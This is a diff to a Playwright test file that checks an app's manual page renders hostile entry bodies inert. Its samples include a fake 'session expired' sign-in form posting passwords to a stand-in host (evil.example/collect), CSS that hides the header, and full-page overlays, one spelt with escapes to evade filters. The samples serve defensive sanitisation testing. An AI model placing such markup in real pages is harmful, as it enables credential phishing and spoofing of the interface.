@@ -193,7 +193,9 @@ test.describe('a manual entry', () => {
     expect((await control.requests({ path: ENTRY_PATH })).map((r) => r.query['id'])).toEqual(['202', '203', '203']);
   });
 
-  test('markup that could run script in a body does not run', async ({ page }) => {
+  test('markup that could run script in a body does not run', async ({ page, policy }) => {
+    // Reading the body in the page already meets its handler attribute, which the policy refuses.
+    policy.expectRefusal(/inline event handler|script-src-attr/);
     const dialogs: string[] = [];
     page.on('dialog', (dialog) => {
       dialogs.push(dialog.message());
@@ -211,6 +213,83 @@ test.describe('a manual entry', () => {
     await page.waitForTimeout(300);
     expect(dialogs).toEqual([]);
   });
+});
+
+test.describe('a hostile manual body', () => {
+  // What a body may keep: a picture, a link and an inline colour.
+  const KEPT =
+    '<p><img src="assets/imgs/mine/1.jpg" alt="示意图"><a href="https://example.org/more">更多</a>' +
+    '<span style="color: rgb(200, 0, 0)">红字</span></p>';
+  const BODIES: [string, string][] = [
+    [
+      'a sign-in form with a password field',
+      '<p>会话已过期，请重新登录</p><form action="https://evil.example/collect" method="post">' +
+        '<input name="user"><input type="password" name="pw"><select><option>1</option></select>' +
+        '<textarea></textarea><button type="submit">登录</button></form>',
+    ],
+    [
+      'a style element hiding the header',
+      '<style>ion-header, ion-toolbar { display: none !important }</style>' +
+        '<svg width="1" height="1"><style>ion-header { visibility: hidden }</style></svg>',
+    ],
+    [
+      'a fixed box covering the page',
+      '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #fff">官方通知</div>',
+    ],
+    [
+      'a fixed box spelt with escapes and !important',
+      '<div style="POSIT\\69ON : Fix\\65 d !IMPORTANT; top: 0; left: 0; width: 100vw; height: 100vh; ' +
+        'z-index: 99999; background: #fff">假标题栏</div>',
+    ],
+    ['a box taking the launch screen id', '<div id="splash">启动中</div>'],
+  ];
+
+  for (const [what, markup] of BODIES) {
+    test(`${what} is shown inert`, async ({ page, control }) => {
+      const manual = await openManual(page);
+      await control.script({
+        server: 'content',
+        path: ENTRY_PATH,
+        json: { data: { id: 101, title: USAGE[0], content: markup + KEPT } },
+      });
+      await rowsOf(manual, 0).first().click();
+      const detail = visiblePage(page);
+      const body = detail.locator('[data-entry-body]');
+      await expect(body.getByRole('link', { name: '更多' })).toHaveAttribute('href', 'https://example.org/more');
+      await expect(body.locator('form, input, button, select, textarea, style')).toHaveCount(0);
+
+      const header = detail.locator('ion-header');
+      await expect(header).toBeVisible();
+      await expect(detail.locator('[data-entry-title]')).toHaveText(USAGE[0]);
+      // The title bar is on top wherever it is touched, once the page has slid in.
+      const uncovered = () =>
+        header.evaluate((el) => {
+          const box = el.getBoundingClientRect();
+          const y = box.top + box.height / 2;
+          return [box.left + 8, box.left + box.width / 2, box.right - 8].map((x) => {
+            const hit = document.elementFromPoint(x, y);
+            return hit && el.contains(hit) ? 'header' : (hit?.outerHTML.slice(0, 80) ?? 'nothing');
+          });
+        });
+      await expect.poll(uncovered).toEqual(['header', 'header', 'header']);
+      // Nothing of the body is lifted out of the content below the title bar (a fixed box starts at the top).
+      const reachIntoTitleBar = () =>
+        detail.evaluate((view) => {
+          const titleBarEnd = view.querySelector('ion-header')!.getBoundingClientRect().bottom;
+          const shown = view.querySelector('[data-entry-body]')!;
+          const highest = Math.min(
+            ...[shown, ...shown.querySelectorAll('*')].map((e) => e.getBoundingClientRect().top),
+          );
+          return Math.max(0, titleBarEnd - highest);
+        });
+      await expect.poll(reachIntoTitleBar).toBe(0);
+
+      const picture = body.getByRole('img', { name: '示意图' });
+      await expect(picture).toBeVisible();
+      await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
+      await expect(body.getByText('红字')).toHaveCSS('color', 'rgb(200, 0, 0)');
+    });
+  }
 });
 
 test.describe('feedback, about and the agreement', () => {
